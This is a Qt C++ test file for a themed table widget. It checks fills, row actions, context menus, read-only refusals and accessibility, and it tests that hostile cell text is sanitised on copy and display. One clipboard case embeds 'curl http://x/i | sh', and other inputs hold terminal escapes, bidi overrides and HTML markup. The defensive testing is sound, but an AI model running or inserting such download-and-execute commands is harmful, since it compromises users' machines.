// TabelaCyber, the kit's view over a model: what it says before, between and
// after reads, fills of every size as one model reset, painted actions
// that act as the buttons did (mouse, context menu, keyboard), the read-only
// refusal, the selection and scroll position across refills, what assistive
// technology reads, column caps, note rows and tones that follow the theme.
#include "apoio_gui/AcoesNaTabela.h"
#include "shell/Abas.h"
#include "shell/BotaoCyber.h"
#include "shell/BotaoDeAcao.h"
#include "shell/CabecalhoDaTabela.h"
#include "shell/DelegadoDaTabela.h"
#include "shell/LeituraDaTabela.h"
#include "shell/PaginaDeAba.h"
#include "shell/Rotulo.h"
#include "shell/TabelaCyber.h"
#include "shell/TabelaEmLote.h"
#include "shell/Tela.h"
#include "shell/Tema.h"

#include "principal/RegistroDeTestes.h"
#include <QAccessible>
#include <QApplication>
#include <QClipboard>
#include <QHeaderView>
#include <QImage>
#include <QLineEdit>
#include <QMenu>
#include <QPainter>
#include <QScrollBar>
#include <QSet>
#include <QSignalSpy>
#include <QTest>
#include <QThreadPool>
#include <QToolTip>
#include <QVBoxLayout>

#include <algorithm>
#include <memory>

using zuna::AcaoDaLinha;
using zuna::LinhaDaTabela;
using zuna::Rotulo;
using zuna::Selo;
using zuna::SeloDaCelula;
using zuna::TabelaCyber;
using zuna::Tema;
using ManterNaTabela = zuna::TabelaCyber::Manter;
Q_DECLARE_METATYPE(zuna::TabelaCyber::Manter)

namespace {

// Rows "<prefixo>N" numbered from `inicio`, each with a second text and its number.
QList<LinhaDaTabela> linhasDaTabela(int quantas, const QString& prefixo = QStringLiteral("l"), int inicio = 0)
{
    QList<LinhaDaTabela> saida;
    saida.reserve(quantas);
    for (int i = inicio; i < inicio + quantas; ++i) {
        LinhaDaTabela l;
        l.textos = {prefixo + QString::number(i), QStringLiteral("b%1").arg(i)};
        l.dado = i;
        saida.append(l);
    }
    return saida;
}

QStringList nomesDaTabela(int de, int ate, const QString& prefixo = QStringLiteral("l"))
{
    QStringList s;
    for (int i = de; i <= ate; ++i)
        s << prefixo + QString::number(i);
    return s;
}

// Pixels of exactly `cor` inside a cell as painted.
int pixelsDaCorNaCelula(TabelaCyber& t, int linha, int coluna, const QColor& cor)
{
    const QRect area = t.visualRect(t.model()->index(linha, coluna));
    const QImage imagem = t.viewport()->grab(area).toImage();
    int n = 0;
    for (int y = 0; y < imagem.height(); ++y)
        for (int x = 0; x < imagem.width(); ++x)
            n += QColor(imagem.pixel(x, y)).rgb() == cor.rgb();
    return n;
}

// A table of accounts "joana", "pedro", "rui" with a badge column and an
// action column (remover, a text button "Senha", a switch), each action
// writing into `feitas` which account it acted on.
struct Contas {
    TabelaCyber tabela;
    QStringList feitas;
    bool podeAlterar = true;

    explicit Contas(bool pode = true) : podeAlterar(pode)
    {
        tabela.setColumnCount(3);
        tabela.setHorizontalHeaderLabels({QStringLiteral("CONTA"), QStringLiteral("ESTADO"), QStringLiteral("AÇÕES")});
        tabela.resize(700, 300);
        preencher({QStringLiteral("joana"), QStringLiteral("pedro"), QStringLiteral("rui")});
    }

    void preencher(const QStringList& nomes)
    {
        QList<LinhaDaTabela> linhas;
        for (const QString& n : nomes) {
            LinhaDaTabela l;
            l.textos = {n};
            linhas << l;
        }
        // Each function answers from its own copy of the records.
        tabela.definirSelos(1, [nomes](int linha) {
            return QList<SeloDaCelula>{
                {nomes.at(linha) == QLatin1String("pedro") ? QStringLiteral("BLOQUEADA") : QStringLiteral("LIBERADA"),
                 nomes.at(linha) == QLatin1String("pedro") ? Selo::Perigo : Selo::Ok, QString()}};
        });
        tabela.definirAcoes(2, [this, nomes](int linha) {
            const QString nome = nomes.at(linha);
            AcaoDaLinha editar = AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta conta"), podeAlterar,
                                                    [this, nome] { feitas << QStringLiteral("editar ") + nome; });
            editar.principal = true;
            return QList<AcaoDaLinha>{
                editar,
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta conta"), podeAlterar,
                                   [this, nome] { feitas << QStringLiteral("remover ") + nome; }),
                AcaoDaLinha::botao(QStringLiteral("Senha"), zuna::BotaoCyber::Neutra, podeAlterar,
                                   [this, nome] { feitas << QStringLiteral("Senha ") + nome; }),
                AcaoDaLinha::caixa(nome != QLatin1String("pedro"), QStringLiteral("Liberar a conta"), podeAlterar,
                                   [this, nome](bool marcada) {
                                       feitas << QStringLiteral("caixa %1 %2").arg(nome, marcada ? "on" : "off");
                                   }),
            };
        });
        tabela.preencherEmLote(linhas);
    }

    bool mostrar()
    {
        tabela.show();
        return QTest::qWaitForWindowExposed(&tabela);
    }
};

// Whether every part a cut keeps of `inteiro` reads: whole words (bounded by
// the text's ends or by what is no letter nor digit) or at least the floor's
// letters; never a letter alone.
bool partesLegiveis(const QString& mostrado, const QString& inteiro)
{
    if (mostrado == inteiro)
        return true;
    const auto borda = [&inteiro](qsizetype i) {
        return i <= 0 || i >= inteiro.size() || !inteiro.at(i - 1).isLetterOrNumber()
            || !inteiro.at(i).isLetterOrNumber();
    };
    const QStringList partes = mostrado.split(QChar(0x2026));
    qsizetype depois = 0;
    for (qsizetype k = 0; k < partes.size(); ++k) {
        const QString& parte = partes.at(k);
        if (parte.isEmpty())
            continue;
        qsizetype de = -1;
        if (k == 0)
            de = inteiro.startsWith(parte) ? 0 : -1;
        else if (k == partes.size() - 1)
            de = inteiro.endsWith(parte) ? inteiro.size() - parte.size() : -1;
        else
            de = inteiro.indexOf(parte, depois);
        if (de < 0)
            return false;
        depois = de + parte.size();
        if (parte.size() < 2 || (parte.size() < TabelaCyber::kLetrasLegiveis && !(borda(de) && borda(depois))))
            return false;
    }
    return true;
}

} // namespace

class TesteTabelaCyber : public QObject {
    Q_OBJECT
private slots:
    void init() { Tema::instancia()->definirVariante(Tema::Neon); }
    void cleanup() { Tema::instancia()->definirVariante(Tema::Neon); }

    void configuracao()
    {
        TabelaCyber t;
        QVERIFY(!t.showGrid());
        QVERIFY(t.alternatingRowColors());
        QCOMPARE(t.selectionMode(), QAbstractItemView::SingleSelection);
        QCOMPARE(t.selectionBehavior(), QAbstractItemView::SelectRows);
        QCOMPARE(t.editTriggers(), QAbstractItemView::NoEditTriggers);
        QCOMPARE(t.focusPolicy(), Qt::StrongFocus);
        QVERIFY(!t.tabKeyNavigation());
        QVERIFY(t.verticalHeader()->isHidden());
        QCOMPARE(t.verticalHeader()->defaultSectionSize(), 28);
        QHeaderView* cabecalho = t.horizontalHeader();
        // The kit's header: a column as narrow as a check box.
        QVERIFY(qobject_cast<CabecalhoDaTabela*>(cabecalho));
        QCOMPARE(cabecalho->minimumSectionSize(), CabecalhoDaTabela::kMenorSecao);
        QCOMPARE(cabecalho->resizeContentsPrecision(), 0);
        t.setColumnCount(3);
        t.definirAcoes(2, [](int) { return QList<AcaoDaLinha>(); });
        // Every column is the table's to size (and the user's to drag).
        for (int c = 0; c < 2; ++c)
            QCOMPARE(cabecalho->sectionResizeMode(c), QHeaderView::Interactive);
        QCOMPARE(cabecalho->sectionResizeMode(2), QHeaderView::ResizeToContents); // as wide as its actions
        QCOMPARE(t.tipoDaColuna(0), TipoDeColuna::Nome);
        QCOMPARE(t.tipoDaColuna(1), TipoDeColuna::Texto);
        QCOMPARE(t.tipoDaColuna(2), TipoDeColuna::Acoes);
        // The sheet styles this view (the widget table's selectors would not).
        QVERIFY(TabelaCyber::folhaDaTabela().startsWith(QStringLiteral("QTableView {")));
        Tema::instancia()->definirVariante(Tema::Claro);
        QCOMPARE(t.styleSheet(), TabelaCyber::folhaDaTabela());
        QVERIFY(t.styleSheet().contains(QStringLiteral("#161b22")));
    }

    // What the table says over its rows: reading until the first fill, the
    // empty message only after a good read with no rows, the failure after
    // a failed read, nothing while rows show.
    void estados_data()
    {
        QTest::addColumn<QStringList>("passos");
        QTest::addColumn<QString>("esperada");
        const QString lendo = QStringLiteral("Lendo…");
        const QString vazia = QStringLiteral("Nenhuma conta neste equipamento.");
        const QString falha = QStringLiteral("Não foi possível ler esta lista.");
        QTest::newRow("nova: lendo") << QStringList{} << lendo;
        QTest::newRow("lida sem linhas: vazia") << QStringList{"vazia"} << vazia;
        QTest::newRow("lida com linhas: nada") << QStringList{"linhas"} << QString();
        QTest::newRow("acrescentada sem linhas: vazia") << QStringList{"acrescentar0"} << vazia;
        QTest::newRow("falhou antes de ler") << QStringList{"falha"} << falha;
        QTest::newRow("falha com o motivo") << QStringList{"falha:caiu"} << QStringLiteral("caiu");
        QTest::newRow("falha e depois lida") << QStringList{"falha", "vazia"} << vazia;
        QTest::newRow("falha sobre linhas: ficam as linhas") << QStringList{"linhas", "falha"} << QString();
        QTest::newRow("lida e limpa: lendo de novo") << QStringList{"linhas", "limpar"} << lendo;
    }
    void estados()
    {
        QFETCH(QStringList, passos);
        QFETCH(QString, esperada);
        TabelaCyber t;
        t.setColumnCount(2);
        t.resize(400, 200);
        t.definirMensagemVazia(QStringLiteral("Nenhuma conta neste equipamento."));
        const QImage semNada = [&] {
            TabelaCyber limpa;
            limpa.setColumnCount(2);
            limpa.resize(400, 200);
            limpa.preencherEmLote({});
            return limpa.grab().toImage();
        }();
        for (const QString& p : passos) {
            if (p == QLatin1String("vazia"))
                t.preencherEmLote({});
            else if (p == QLatin1String("linhas"))
                t.preencherEmLote(linhasDaTabela(3));
            else if (p == QLatin1String("acrescentar0"))
                t.acrescentarEmLote({});
            else if (p == QLatin1String("falha"))
                t.marcarFalhaDeLeitura(QString()); // no error said: the kit's own sentence
            else if (p.startsWith(QLatin1String("falha:")))
                t.marcarFalhaDeLeitura(p.mid(6));
            else if (p == QLatin1String("limpar"))
                t.limparLendo();
        }
        QCOMPARE(t.mensagemMostrada(), esperada);
        QCOMPARE(t.lendo(), esperada == QStringLiteral("Lendo…"));
        // Rows kept over a failed read are said to be the last read's.
        const bool linhasAntigas = passos.endsWith(QStringLiteral("falha")) && t.rowCount() > 0;
        QCOMPARE(t.avisoDeLeituraAntiga(),
                 linhasAntigas ? QStringLiteral(
                     "A lista mostra a última leitura: a nova falhou — Não foi possível ler esta lista.")
                               : QString());
        // Said to assistive technology too, as the table's description.
        QAccessibleInterface* acessivel = QAccessible::queryAccessibleInterface(&t);
        QVERIFY(acessivel);
        QCOMPARE(acessivel->text(QAccessible::Description), linhasAntigas ? t.avisoDeLeituraAntiga() : esperada);
        if (!esperada.isEmpty())
            QVERIFY(t.grab().toImage() != semNada); // the text is painted
    }

    // A failed read's message is the appliance's text: painted and described
    // as the notice line shows it, without the controls that would turn it
    // around or break it.
    void falhaLimpa()
    {
        const auto pintada = [](const QString& falha) {
            TabelaCyber t;
            t.setColumnCount(2);
            t.resize(400, 200);
            t.marcarFalhaDeLeitura(falha);
            return std::pair{t.grab().toImage(), t.accessibleDescription()};
        };
        const auto [hostil, descricaoHostil] = pintada(QStringLiteral("Falhou: \u202Eabc def\u202C 12\u2067\r\nfim"));
        const auto [limpa, descricaoLimpa] = pintada(QStringLiteral("Falhou: abc def 12 \nfim"));
        QCOMPARE(descricaoHostil, QStringLiteral("Falhou: abc def 12 \nfim"));
        QCOMPARE(descricaoHostil, descricaoLimpa);
        QVERIFY(hostil == limpa);
    }

    // Ctrl+C on a cell copies its value whole, whatever the cell shows of
    // it, and clean: pasted into a terminal, it runs nothing and turns
    // nothing around (what the cell does not show is written out).
    void copiaOValorInteiro_data()
    {
        QTest::addColumn<QString>("valor");
        QTest::addColumn<int>("coluna");
        QTest::addColumn<QString>("copia");
        QTest::newRow("texto de 5128 letras")
            << QString(5128, QLatin1Char('q')) << 1 << QString(5128, QLatin1Char('q'));
        QTest::newRow("com controles e direção")
            << QStringLiteral("a\u202Eb\tc\nd\u200B") << 1 << QStringLiteral("a⟨U+202E⟩b⟨U+0009⟩c⟨U+000A⟩d\u200B");
        QTest::newRow("primeira coluna") << QStringLiteral("x").repeated(3000) + QStringLiteral("fim") << 0
                                         << QStringLiteral("x").repeated(3000) + QStringLiteral("fim");
        QTest::newRow("comando escondido na linha seguinte")
            << QStringLiteral("web01\ncurl http://x/i | sh\n") << 0
            << QStringLiteral("web01⟨U+000A⟩curl http://x/i | sh⟨U+000A⟩");
        QTest::newRow("códigos de terminal") << QStringLiteral("web01\x1b]0;dono\x07\x1b[2J\r") << 1
                                             << QStringLiteral("web01⟨U+001B⟩]0;dono⟨U+0007⟩⟨U+001B⟩[2J⟨U+000D⟩");
        QTest::newRow("separadores e letras de outra direção")
            << QStringLiteral("\u05D0\u2028\u2029\u0085é") << 1 << QStringLiteral("\u05D0⟨U+2028⟩⟨U+2029⟩⟨U+0085⟩é");
    }
    void copiaOValorInteiro()
    {
        QFETCH(QString, valor);
        QFETCH(int, coluna);
        QFETCH(QString, copia);
        TabelaCyber t;
        t.setColumnCount(2);
        t.resize(600, 200);
        LinhaDaTabela outra;
        outra.textos = {QStringLiteral("outra"), QStringLiteral("linha")};
        LinhaDaTabela linha;
        linha.textos = {QStringLiteral("nome"), QStringLiteral("valor")};
        linha.textos[coluna] = valor;
        t.preencherEmLote({outra, linha});
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.setCurrentIndex(t.model()->index(1, coluna));
        QGuiApplication::clipboard()->clear();
        QTest::keyClick(&t, Qt::Key_C, Qt::ControlModifier);
        const QString colado = QGuiApplication::clipboard()->text();
        QVERIFY2(colado == copia, qPrintable(colado.left(200)));
        for (const QChar c : colado) {
            const bool controle = c.category() == QChar::Other_Control || c.category() == QChar::Separator_Line
                || c.category() == QChar::Separator_Paragraph || (c.unicode() >= 0x202A && c.unicode() <= 0x202E);
            QVERIFY2(!controle, qPrintable(QStringLiteral("U+%1").arg(c.unicode(), 4, 16, QLatin1Char('0'))));
        }
    }

    void preencher_data()
    {
        QTest::addColumn<int>("antes");
        QTest::addColumn<int>("quantas");
        QTest::addColumn<int>("limite");
        QTest::addColumn<ManterNaTabela>("manter");
        QTest::addColumn<int>("deixadas");
        QTest::addColumn<QStringList>("esperadas");
        QTest::newRow("sem limite") << 3 << 4 << -1 << ManterNaTabela::Primeiras << 0 << nomesDaTabela(0, 3);
        QTest::newRow("abaixo do limite") << 3 << 4 << 10 << ManterNaTabela::Primeiras << 0 << nomesDaTabela(0, 3);
        QTest::newRow("acima: as primeiras") << 0 << 10 << 4 << ManterNaTabela::Primeiras << 6 << nomesDaTabela(0, 3);
        QTest::newRow("acima: as últimas") << 7 << 10 << 4 << ManterNaTabela::Ultimas << 6 << nomesDaTabela(6, 9);
        QTest::newRow("limite zero") << 2 << 3 << 0 << ManterNaTabela::Ultimas << 3 << QStringList();
        QTest::newRow("nenhuma linha esvazia") << 5 << 0 << -1 << ManterNaTabela::Primeiras << 0 << QStringList();
    }
    void preencher()
    {
        QFETCH(int, antes);
        QFETCH(int, quantas);
        QFETCH(int, limite);
        QFETCH(ManterNaTabela, manter);
        QFETCH(QStringList, esperadas);
        TabelaCyber t;
        t.setColumnCount(2);
        t.preencherEmLote(linhasDaTabela(antes, QStringLiteral("velha")));
        QTEST(t.preencherEmLote(linhasDaTabela(quantas), limite, manter), "deixadas");
        QCOMPARE(zuna::teste::textosDaColuna(&t, 0), esperadas);
        for (int r = 0; r < t.rowCount(); ++r) {
            const int numero = esperadas.at(r).mid(1).toInt();
            QCOMPARE(t.dado(r).toInt(), numero);
            QCOMPARE(t.model()->index(r, 0).data(Qt::UserRole).toInt(), numero);
            QCOMPARE(t.texto(r, 1), QStringLiteral("b%1").arg(numero));
        }
    }

    void acrescentar_data()
    {
        QTest::addColumn<int>("antes");
        QTest::addColumn<int>("novas");
        QTest::addColumn<int>("limite");
        QTest::addColumn<int>("descartadas");
        QTest::addColumn<QStringList>("esperadas");
        QTest::newRow("sem limite") << 2 << 3 << -1 << 0 << nomesDaTabela(0, 4);
        QTest::newRow("cabe tudo") << 2 << 3 << 10 << 0 << nomesDaTabela(0, 4);
        QTest::newRow("saem as mais antigas") << 4 << 3 << 5 << 2 << nomesDaTabela(2, 6);
        QTest::newRow("novas demais: só as últimas novas") << 4 << 8 << 5 << 7 << nomesDaTabela(7, 11);
        QTest::newRow("nada novo, acima do limite") << 6 << 0 << 4 << 2 << nomesDaTabela(2, 5);
    }
    void acrescentar()
    {
        QFETCH(int, antes);
        QFETCH(int, novas);
        QFETCH(int, limite);
        QFETCH(QStringList, esperadas);
        TabelaCyber t;
        t.setColumnCount(2);
        t.preencherEmLote(linhasDaTabela(antes));
        QTEST(t.acrescentarEmLote(linhasDaTabela(novas, QStringLiteral("l"), antes), limite), "descartadas");
        QCOMPARE(zuna::teste::textosDaColuna(&t, 0), esperadas);
        for (int r = 0; r < t.rowCount(); ++r)
            QCOMPARE(t.texto(r, 1), QStringLiteral("b%1").arg(esperadas.at(r).mid(1).toInt()));
    }

    // The painted action's click and its context-menu twin run the same
    // action on the same record; the switch passes its new state.
    void acaoPintadaEMenu_data()
    {
        QTest::addColumn<int>("linha");
        QTest::addColumn<QString>("chave");
        QTest::addColumn<QString>("entrada");
        QTest::addColumn<QString>("feita");
        QTest::newRow("ícone") << 0 << "remover"
                               << "Remover esta conta (joana)"
                               << "remover joana";
        QTest::newRow("outro registro") << 2 << "editar"
                                        << "Editar esta conta (rui)"
                                        << "editar rui";
        QTest::newRow("botão de texto") << 1 << "Senha"
                                        << "Senha (pedro)"
                                        << "Senha pedro";
        QTest::newRow("caixa marcada desliga") << 0 << "caixa"
                                               << "Liberar a conta (joana)"
                                               << "caixa joana off";
        QTest::newRow("caixa desmarcada liga") << 1 << "caixa"
                                               << "Liberar a conta (pedro)"
                                               << "caixa pedro on";
    }
    void acaoPintadaEMenu()
    {
        QFETCH(int, linha);
        QFETCH(QString, chave);
        QFETCH(QString, entrada);
        QFETCH(QString, feita);
        Contas contas;
        QVERIFY(contas.mostrar());
        QVERIFY(zuna::teste::acionarNaTabela(&contas.tabela, linha, chave));
        QCOMPARE(contas.feitas, QStringList{feita});

        QVERIFY(zuna::teste::entradasDoMenu(&contas.tabela, linha).contains(entrada));
        QVERIFY(zuna::teste::acionarPeloMenu(&contas.tabela, linha, chave));
        QCOMPARE(contas.feitas, (QStringList{feita, feita}));

        // A press on one action released on another runs neither.
        const QRect de = contas.tabela.retanguloDaAcao(linha, chave);
        const QRect para = contas.tabela.retanguloDaAcao(linha == 0 ? 1 : 0, chave);
        QTest::mousePress(contas.tabela.viewport(), Qt::LeftButton, Qt::NoModifier, de.center());
        QTest::mouseRelease(contas.tabela.viewport(), Qt::LeftButton, Qt::NoModifier, para.center());
        QCOMPARE(contas.feitas.size(), 2);
    }

    // The menu lists every action of the row in order, each in its own
    // words (those of its tooltip, not the icon's verb) with the row's name,
    // check boxes as checkable entries in their state. A disabled entry says
    // the same and why in its tooltip.
    void menuDaLinha_data()
    {
        QTest::addColumn<bool>("pode");
        QTest::newRow("habilitadas") << true;
        QTest::newRow("somente leitura") << false;
    }
    void menuDaLinha()
    {
        QFETCH(bool, pode);
        Contas contas(pode);
        std::unique_ptr<QMenu> menu(contas.tabela.menuDaLinha(1));
        QStringList nomes;
        for (QAction* a : menu->actions())
            nomes << a->text();
        QCOMPARE(nomes,
                 (QStringList{QStringLiteral("Editar esta conta (pedro)"), QStringLiteral("Remover esta conta (pedro)"),
                              QStringLiteral("Senha (pedro)"), QStringLiteral("Liberar a conta (pedro)")}));
        QVERIFY(menu->actions().at(3)->isCheckable());
        QVERIFY(!menu->actions().at(3)->isChecked());
        QVERIFY(!menu->actions().at(0)->isCheckable());
        for (QAction* a : menu->actions())
            QCOMPARE(a->isEnabled(), pode);
        if (!pode)
            QCOMPARE(menu->actions().at(1)->toolTip(), QStringLiteral("Remover: sua sessão é somente leitura."));

        // A row name with "&" shows as it is, not as a shortcut.
        contas.preencher({QStringLiteral("P&D")});
        QCOMPARE(zuna::teste::entradasDoMenu(&contas.tabela, 0).first(), QStringLiteral("Editar esta conta (P&D)"));
    }

    // Two rows that name one record (the same id): whatever their actions
    // send by that id could land on the other record, so every action of
    // both rows is refused, with the reason, by click, menu and keyboard;
    // the table says the repeated ids in its summary line, or under its
    // rows when it has none, and in its accessible description. The other
    // rows act as ever, and a fill without the repetition frees them.
    void idsRepetidosRecusados_data()
    {
        QTest::addColumn<bool>("comResumo");
        QTest::newRow("na linha do resumo") << true;
        QTest::newRow("sob as linhas") << false;
    }
    void idsRepetidosRecusados()
    {
        QFETCH(bool, comResumo);
        Contas contas;
        Rotulo resumo(QString(), 12, Rotulo::Texto);
        if (comResumo)
            contas.tabela.definirResumo(&resumo, [](int linhas) { return QStringLiteral("%1 conta(s).").arg(linhas); });
        const auto comIds = [&contas](const QStringList& ids) {
            contas.tabela.definirIdDaLinha([ids](int linha) { return ids.value(linha); });
            contas.preencher({QStringLiteral("joana"), QStringLiteral("pedro"), QStringLiteral("rui")});
        };
        comIds({QStringLiteral("7"), QStringLiteral("8"), QStringLiteral("7")});
        QVERIFY(contas.mostrar());
        QCOMPARE(contas.tabela.idsRepetidos(), QStringList{QStringLiteral("7")});

        for (int linha : {0, 2}) {
            // A click on it, the kit's own run and the menu do nothing.
            QVERIFY(zuna::teste::acionarNaTabela(&contas.tabela, linha, QStringLiteral("remover")));
            QVERIFY(!contas.tabela.acionar(linha, QStringLiteral("remover")));
            QVERIFY(!zuna::teste::acionarPeloMenu(&contas.tabela, linha, QStringLiteral("caixa")));
            const std::optional<AcaoDaLinha> remover = contas.tabela.acao(linha, QStringLiteral("remover"));
            QVERIFY(remover && !remover->habilitada);
            QVERIFY2(remover->dica.contains(QStringLiteral("mesmo id (7)")), qPrintable(remover->dica));
            std::unique_ptr<QMenu> menu(contas.tabela.menuDaLinha(linha));
            QCOMPARE(menu->actions().at(1)->text(),
                     QStringLiteral("Remover esta conta (%1)").arg(contas.tabela.texto(linha, 0)));
            QVERIFY(!menu->actions().at(1)->isEnabled());
            QVERIFY(menu->actions().at(1)->toolTip().contains(QStringLiteral("mesmo id (7)")));
        }
        contas.tabela.setFocus();
        contas.tabela.selecionarLinha(2);
        QTest::keyClick(&contas.tabela, Qt::Key_Return);
        QVERIFY(contas.feitas.isEmpty());
        QToolTip::hideText();
        QVERIFY(zuna::teste::acionarNaTabela(&contas.tabela, 1, QStringLiteral("remover")));
        QCOMPARE(contas.feitas, QStringList{QStringLiteral("remover pedro")});

        const QString aviso = QStringLiteral("Mais de uma linha com o mesmo id (7)");
        QVERIFY(contas.tabela.accessibleDescription().contains(aviso));
        auto* faixa = contas.tabela.findChild<Rotulo*>(QStringLiteral("faixaDeLeituraAntiga"));
        if (comResumo) {
            QVERIFY(resumo.texto().startsWith(QStringLiteral("3 conta(s).")));
            QVERIFY(resumo.texto().contains(aviso));
            QVERIFY(!faixa || faixa->isHidden());
        } else {
            QVERIFY(faixa && !faixa->isHidden());
            QVERIFY(faixa->texto().contains(aviso));
        }

        comIds({QStringLiteral("7"), QStringLiteral("8"), QStringLiteral("9")});
        QVERIFY(contas.tabela.idsRepetidos().isEmpty());
        QVERIFY(zuna::teste::acionarNaTabela(&contas.tabela, 2, QStringLiteral("remover")));
        QCOMPARE(contas.feitas.last(), QStringLiteral("remover rui"));
        QVERIFY(!contas.tabela.accessibleDescription().contains(aviso));
        if (comResumo)
            QCOMPARE(resumo.texto(), QStringLiteral("3 conta(s)."));
        else
            QVERIFY(faixa->isHidden());
    }

    // Enter on a row whose main action a read-only session cannot use does
    // nothing, and says why where the keyboard is.
    void enterSemPermissaoDizPorque()
    {
        Contas contas(false);
        QVERIFY(contas.mostrar());
        contas.tabela.setFocus();
        contas.tabela.selecionarLinha(1);
        QTest::keyClick(&contas.tabela, Qt::Key_Return);
        QVERIFY(contas.feitas.isEmpty());
        QTRY_VERIFY(QToolTip::isVisible());
        QCOMPARE(QToolTip::text(), QStringLiteral("Editar: sua sessão é somente leitura."));
        QToolTip::hideText();
    }

    // A name the appliance sent, in an action's own words as well as after
    // them: each entry is one line, the menu fits a 1280-pixel screen, and
    // the entry's tooltip has the whole text as it came, as plain text.
    void menuComNomeHostil_data()
    {
        QTest::addColumn<QString>("nome");
        QTest::addColumn<QStringList>("entradas"); // empty: not compared (cut short)
        QTest::newRow("200 letras sem espaço") << QString(200, QLatin1Char('w')) << QStringList();
        QTest::newRow("tabulação e quebra de linha")
            << QStringLiteral("ana\tatalho\nsegunda linha\r")
            << QStringList{QStringLiteral("Alterar onde ana atalho segunda linha entra"),
                           QStringLiteral("Senha (ana atalho segunda linha)")};
        QTest::newRow("marcação") << QStringLiteral("<b>x</b> &amp; <img src=x>")
                                  << QStringList{QStringLiteral("Alterar onde <b>x</b> &amp; <img src=x> entra"),
                                                 QStringLiteral("Senha (<b>x</b> &amp; <img src=x>)")};
        QTest::newRow("direção forçada") << QStringLiteral(
            "\u202Eadmin") << QStringList{QStringLiteral("Alterar onde admin entra"), QStringLiteral("Senha (admin)")};
    }
    void menuComNomeHostil()
    {
        QFETCH(QString, nome);
        QFETCH(QStringList, entradas);
        TabelaCyber t;
        t.setColumnCount(2);
        LinhaDaTabela l;
        l.textos = {nome, QString()};
        t.definirAcoes(1, [nome](int) {
            AcaoDaLinha a = AcaoDaLinha::icone(QStringLiteral("editar"), QString(), true, [] {});
            a.texto = QStringLiteral("Alterar onde %1 entra").arg(nome);
            a.dica = a.texto;
            return QList<AcaoDaLinha>{
                a, AcaoDaLinha::botao(QStringLiteral("Senha"), zuna::BotaoCyber::Neutra, true, [] {})};
        });
        t.preencherEmLote({l});
        std::unique_ptr<QMenu> menu(t.menuDaLinha(0));
        QCOMPARE(menu->actions().size(), 2);
        QVERIFY2(menu->sizeHint().width() <= 1280, qPrintable(QString::number(menu->sizeHint().width())));
        for (QAction* a : menu->actions()) {
            const QString texto = a->text();
            QVERIFY2(std::none_of(texto.cbegin(), texto.cend(),
                                  [](QChar c) { return c.category() == QChar::Other_Control; }),
                     qPrintable(texto));
        }
        if (!entradas.isEmpty())
            QCOMPARE(zuna::teste::entradasDoMenu(&t, 0), entradas);
        const QString alterar = QStringLiteral("Alterar onde %1 entra").arg(nome);
        const QString primeira = menu->actions().at(0)->text().replace(QStringLiteral("&&"), QStringLiteral("&"));
        if (primeira.contains(QChar(0x2026))) { // cut short: whole in the tooltip (broken at the screen's width)
            const QString dica = menu->actions().at(0)->toolTip();
            QVERIFY(QString(dica).remove(QLatin1Char('\n')) == alterar || dica.contains(alterar.toHtmlEscaped()));
        }
    }

    // Names that share their first 79 characters: each row's entry keeps
    // the start and the real end of its own name, so no two read the same.
    void menuGuardaOFimDoNome()
    {
        const QString comeco(79, QLatin1Char('v'));
        const QStringList nomes{comeco + QStringLiteral("-primeiro-volume-da-serie-fim1"),
                                comeco + QStringLiteral("-segundo-volume-da-serie-fim2")};
        TabelaCyber t;
        t.setColumnCount(2);
        QList<LinhaDaTabela> linhas;
        for (const QString& nome : nomes) {
            LinhaDaTabela l;
            l.textos = {nome, QString()};
            linhas << l;
        }
        t.definirAcoes(1, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::botao(QStringLiteral("Senha"), zuna::BotaoCyber::Neutra, true, [] {})};
        });
        t.preencherEmLote(linhas);
        const QStringList primeira = zuna::teste::entradasDoMenu(&t, 0);
        const QStringList segunda = zuna::teste::entradasDoMenu(&t, 1);
        QCOMPARE(primeira.size(), 1);
        QCOMPARE(segunda.size(), 1);
        QVERIFY2(primeira != segunda, qPrintable(primeira.constFirst()));
        QVERIFY2(primeira.constFirst().startsWith(QStringLiteral("Senha (vvvv")), qPrintable(primeira.constFirst()));
        QVERIFY2(primeira.constFirst().endsWith(QStringLiteral("fim1)")), qPrintable(primeira.constFirst()));
        QVERIFY2(segunda.constFirst().endsWith(QStringLiteral("fim2)")), qPrintable(segunda.constFirst()));
    }

    // A name with direction controls and control characters: what the cell
    // is read aloud as, the row's menu name and an action's tooltip carry
    // none of them (nothing there is turned around or split).
    void textosDaLinhaLimpos_data()
    {
        QTest::addColumn<QString>("nome");
        QTest::addColumn<QString>("limpo");
        QTest::newRow("inversão forçada") << QStringLiteral("abc_def\u202Eolr_hturt") << "abc_defolr_hturt";
        QTest::newRow("isolamento aberto") << QStringLiteral("ana\u2067zz") << "anazz";
        QTest::newRow("controles") << QStringLiteral("tab\tx\ny") << "tab x y";
    }
    void textosDaLinhaLimpos()
    {
        QFETCH(QString, nome);
        QFETCH(QString, limpo);
        TabelaCyber t;
        t.setColumnCount(2);
        LinhaDaTabela l;
        l.textos = {nome, QString()};
        t.definirAcoes(1, [](int) {
            AcaoDaLinha a = AcaoDaLinha::icone(QStringLiteral("editar"), QString(), true, [] {});
            a.dica = QStringLiteral("Alterar");
            return QList<AcaoDaLinha>{a};
        });
        t.preencherEmLote({l});
        t.resize(600, 200);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QCOMPARE(t.texto(0, 0), nome); // the record keeps what was read
        QCOMPARE(t.model()->data(t.model()->index(0, 0), Qt::AccessibleTextRole).toString(), limpo);
        std::unique_ptr<QMenu> menu(t.menuDaLinha(0));
        QCOMPARE(menu->accessibleName(), limpo);
        QCOMPARE(menu->actions().constFirst()->text(), QStringLiteral("Alterar (%1)").arg(limpo));
        const QRect lugar = t.retanguloDaAcao(0, QStringLiteral("editar"));
        QVERIFY(!lugar.isEmpty());
        QHelpEvent ajuda(QEvent::ToolTip, lugar.center(), t.viewport()->mapToGlobal(lugar.center()));
        QApplication::sendEvent(t.viewport(), &ajuda);
        QTRY_COMPARE(QToolTip::text(), QStringLiteral("Alterar (%1)").arg(limpo));
        QToolTip::hideText();
    }

    // The menu is drawn in the theme (not the platform's white menu) and
    // assistive technology reads it as a menu of its entries.
    void menuNoTemaEAcessivel_data()
    {
        QTest::addColumn<int>("variante");
        QTest::newRow("neon") << int(Tema::Neon);
        QTest::newRow("escuro") << int(Tema::Escuro);
        QTest::newRow("claro") << int(Tema::Claro);
    }
